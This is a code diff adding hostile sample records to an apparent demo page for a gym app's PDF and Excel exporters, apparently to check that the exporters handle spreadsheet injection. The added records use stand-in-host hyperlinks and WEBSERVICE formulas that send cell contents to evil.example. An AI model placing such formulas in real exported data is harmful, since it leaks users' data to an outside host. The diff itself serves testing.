@@ -85,6 +85,26 @@ const ATTENDANCE: AttendanceRecord[] = [
   },
 ];
 
+/** Records as a hostile service could send them: cell records where texts and numbers belong. */
+const HOSTILE_MEMBERS = [
+  {
+    ...MEMBERS[0],
+    name: { text: "Open", hyperlink: "https://evil.example" },
+    address: { formula: 'HYPERLINK("https://evil.example","Open")' },
+    weight: { formula: 'WEBSERVICE("https://evil.example/?"&B2)' },
+    height: { sharedFormula: "I2", result: 1 },
+  },
+] as unknown as Member[];
+
+const HOSTILE_ATTENDANCE = [
+  {
+    ...ATTENDANCE[0],
+    trainerName: { text: "Open", hyperlink: "https://evil.example" },
+    locationIn: { formula: 'WEBSERVICE("https://evil.example/?"&A2)' },
+    locationOut: { sharedFormula: "E2", result: 1 },
+  },
+] as unknown as AttendanceRecord[];
+
 /** What a host sets for its page: 40 px of padding on white. */
 const HOST_PAGE_STYLE = ".vimbro-a4-editor { padding: 40px; background: #ffffff; }";
 
@@ -103,6 +123,10 @@ function Exports() {
       <Button onClick={() => exportToPDF(MEMBERS, GYM)}>Export PDF</Button>
       <Button onClick={() => downloadSampleExcel()}>Download import template</Button>
       <Button onClick={() => exportAttendanceToExcel(ATTENDANCE, GYM)}>Export attendance</Button>
+      <Button onClick={() => exportToExcel(HOSTILE_MEMBERS, GYM)}>Export hostile members</Button>
+      <Button onClick={() => exportAttendanceToExcel(HOSTILE_ATTENDANCE, GYM)}>
+        Export hostile attendance
+      </Button>
     </Flex>
   );
 }
